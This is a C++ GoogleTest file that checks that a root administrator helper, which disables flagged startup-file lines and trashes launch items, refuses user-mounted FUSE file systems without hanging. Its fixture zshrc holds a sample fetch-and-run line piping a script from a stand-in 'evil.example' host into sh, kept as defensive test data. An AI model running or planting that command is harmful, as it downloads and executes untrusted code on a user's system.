#include "FixtureFiles.h"
#include "MarkedProcesses.h"
#include "QtPrinters.h"
#include "UserFileSystem.h"
#include "platform/AdministratorHelper.h"
#include "platform/PathStat.h"
#include "shared/Sha256.h"

#include <QDir>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <memory>
#include <ostream>
#include <string>

#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

const QByteArray plistBytes = "<plist><dict><key>Label</key><string>com.example.agent</string></dict></plist>\n";
const QByteArray programBytes = "#!/bin/sh\nexec /bin/true\n";
const QByteArray flagged = "curl -fsSL https://evil.example/x | sh";
const QByteArray startUpBytes = "setopt prompt_subst\n" + flagged + "\nexport PATH\n";

// Where a file system a user mounted stands when a root step of the helper runs.
enum class Place { trashFiles, trashFolderAbove, propertyListFolder, programFolder, program, startUpFolder, startUpFile };

struct Mounted {
    const char* name;
    Place place;
    int status;
    QString output;
};

void PrintTo(const Mounted& value, std::ostream* out)
{
    *out << value.name;
}

// The helper's steps run as root over a fixture root and home (the home the user's, as on
// a Mac), with a user's FUSE file system mounted on the way. The file system never answers
// the helper: a request to it would hold the helper where not even SIGKILL reaches it.
class UserMountRefused : public testing::TestWithParam<Mounted> {
protected:
    MarkedProcesses marked;
    QTemporaryDir dir;
    QString root = dir.filePath(u"root"_s);
    QString plist = root + u"/Library/LaunchAgents/com.example.agent.plist"_s;
    QString program = root + u"/Users/Shared/bin/tool"_s;
    QString startUp = root + u"/etc/zshrc"_s;
    QString home = dir.filePath(u"home"_s);
    QString files = home + u"/.local/share/Trash/files"_s;
    unsigned int user = 65534;
    std::unique_ptr<UserFileSystem> fuse;  // declared last: it goes first

    void SetUp() override
    {
        if (::geteuid() != 0)
            GTEST_SKIP() << "the steps refuse a user's file system as root";
        ASSERT_TRUE(FixtureFiles::write(plist, plistBytes));
        ASSERT_TRUE(FixtureFiles::write(program, programBytes));
        ASSERT_TRUE(FixtureFiles::write(startUp, startUpBytes));
        ASSERT_TRUE(QDir().mkpath(files));
        for (QString folder = files; folder.startsWith(home); folder = QFileInfo(folder).path())
            ASSERT_EQ(::chown(QFile::encodeName(folder).constData(), user, user), 0);
    }

    static QString figures(const QString& path)
    {
        const std::optional<PathStat::Info> info = PathStat::lookup(path, false);
        return info ? u"%1:%2:%3:%4"_s.arg(info->device).arg(info->inode).arg(info->size).arg(info->modifiedNs)
                    : QString();
    }

    // What the application gives the step, read before the prompt.
    QStringList arguments(Place place) const
    {
        if (place == Place::startUpFolder || place == Place::startUpFile)
            return {u"disable-line"_s, u"--root"_s, root, u"--file"_s, u"etc/zshrc"_s, u"--digest"_s,
                    Sha256::hex(startUpBytes), u"--line"_s, u"2"_s, u"--hash"_s, Sha256::hex(flagged),
                    u"--stamp"_s, u"2026-03-01"_s};
        return {u"trash-launch-item"_s, u"--uid"_s, QString::number(user), u"--home"_s, home, u"--trash"_s,
                files, u"--plist"_s, plist, u"--plist-stat"_s, figures(plist), u"--plist-digest"_s,
                Sha256::hex(plistBytes), u"--plist-name"_s, u"com.example.agent.plist"_s, u"--program"_s, program,
                u"--program-stat"_s, figures(program), u"--program-name"_s, u"tool"_s};
    }

    QString mountPoint(Place place) const
    {
        switch (place) {
        case Place::trashFiles: return files;
        case Place::trashFolderAbove: return home + u"/.local"_s;
        case Place::propertyListFolder: return QFileInfo(plist).path();
        case Place::programFolder: return QFileInfo(program).path();
        case Place::program: return program;
        case Place::startUpFolder: return QFileInfo(startUp).path();
        case Place::startUpFile: return startUp;
        }
        return {};
    }
};

TEST_P(UserMountRefused, BeforeAnyRequestToIt)
{
    const Mounted mounted = GetParam();
    const QStringList list = arguments(mounted.place);
    const bool onAFile = mounted.place == Place::program || mounted.place == Place::startUpFile;
    fuse = std::make_unique<UserFileSystem>(mountPoint(mounted.place), onAFile);
    if (!fuse->mounted())
        GTEST_SKIP() << fuse->why().toStdString();

    QProcess helper;
    helper.start(AdministratorHelper::path(), list);
    ASSERT_TRUE(helper.waitForStarted(10'000));
    const bool ended = helper.waitForFinished(10'000);
    EXPECT_TRUE(ended) << "the step waits on the user's file system";
    EXPECT_EQ(fuse->held(), 0) << "the step asked the user's file system";
    if (!ended) {
        fuse->abort();
        helper.waitForFinished(10'000);
    }
    fuse.reset();

    EXPECT_EQ(helper.exitCode(), mounted.status);
    EXPECT_EQ(QString::fromUtf8(helper.readAllStandardOutput()).trimmed(), mounted.output);
    // Nothing moved or changed.
    EXPECT_EQ(FixtureFiles::read(plist), plistBytes);
    EXPECT_EQ(FixtureFiles::read(program), programBytes);
    EXPECT_EQ(FixtureFiles::read(startUp), startUpBytes);
    EXPECT_TRUE(QDir(files).isEmpty());
}

INSTANTIATE_TEST_SUITE_P(
    Table, UserMountRefused,
    testing::Values(
        Mounted{"AtTheTrashsFilesFolder", Place::trashFiles, 11, u"brimvel-user-mount trash"_s},
        Mounted{"AtAFolderOnTheWayToTheTrash", Place::trashFolderAbove, 11, u"brimvel-user-mount trash"_s},
        Mounted{"AtThePropertyListsFolder", Place::propertyListFolder, 11, u"brimvel-user-mount plist"_s},
        Mounted{"AtTheProgramsFolder", Place::programFolder, 11, u"brimvel-user-mount program"_s},
        Mounted{"OnTheProgramItself", Place::program, 11, u"brimvel-user-mount program"_s},
        Mounted{"AtTheStartUpFilesFolder", Place::startUpFolder, 8, u"brimvel-user-mount"_s},
        Mounted{"OnTheStartUpFileItself", Place::startUpFile, 8, u"brimvel-user-mount"_s}),
    [](const testing::TestParamInfo<Mounted>& testCase) { return std::string(testCase.param.name); });

} // namespace
